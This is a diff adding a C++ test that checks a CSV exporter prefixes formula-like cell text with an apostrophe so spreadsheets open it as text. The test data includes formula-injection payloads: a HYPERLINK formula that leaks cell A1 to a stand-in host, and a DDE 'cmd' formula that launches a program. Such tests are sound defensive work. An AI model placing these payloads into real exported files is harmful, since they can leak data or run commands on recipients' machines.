@@ -195,6 +195,43 @@ TEST_F(ExportWritersTest, CsvOfAThreeByFourGridHasFiveLinesOfFourFields)
                      "\"3\",\"7\",\"8\",\"9\"\r\n\"\",\"\",\"\",\"\"\r\n");
 }
 
+TEST_F(ExportWritersTest, CsvCellsThatASpreadsheetWouldEvaluateOpenAsText)
+{
+    // Texts typed by other users reach the file; a leading =, +, -, @, TAB or CR would make a
+    // spreadsheet program run them as formulas. Plain negative numbers stay numbers.
+    struct Case {
+        const char* text;
+        const char* field;
+    };
+    const Case cases[] = {
+        {"=HYPERLINK(\"http://x.example/?\"&A1,\"点我\")", "\"'=HYPERLINK(\"\"http://x.example/?\"\"&A1,\"\"点我\"\")\""},
+        {"=cmd|' /C calc'!A0", "\"'=cmd|' /C calc'!A0\""},
+        {"+1+2", "\"'+1+2\""},
+        {"-2+3", "\"'-2+3\""},
+        {"@SUM(A1:A9)", "\"'@SUM(A1:A9)\""},
+        {"\tx", "\"'\tx\""},
+        {"\rx", "\"'\rx\""},
+        {"-12.50", "\"-12.50\""},
+        {"-3", "\"-3\""},
+        {"-1,234.5", "\"-1,234.5\""},
+        {"a=b", "\"a=b\""},
+        {"-", "\"'-\""},
+    };
+    AddColumns({{"remark", "=备注", "string", 0}});
+    std::vector<std::vector<std::string>> rows;
+    for (const Case& c : cases)
+        rows.push_back({c.text});
+    Fill(rows);
+    const std::string path = dir.File("formulas.csv");
+    ASSERT_TRUE(ExportListToCsv(&grid, path.c_str(), "sheet1"));
+    const std::string bytes = Slurp(path);
+    std::string expected = "\"序号\",\"'=备注\"\r\n";
+    for (size_t i = 0; i < std::size(cases); ++i)
+        expected += "\"" + std::to_string(i + 1) + "\"," + cases[i].field + "\r\n";
+    expected += "\"\",\"\"\r\n";
+    EXPECT_EQ(bytes, expected);
+}
+
 TEST_F(ExportWritersTest, WritersReportWhatTheyCouldNotWriteAndLeaveNoFile)
 {
     AddColumns({{"a", "甲", "string", 0}});
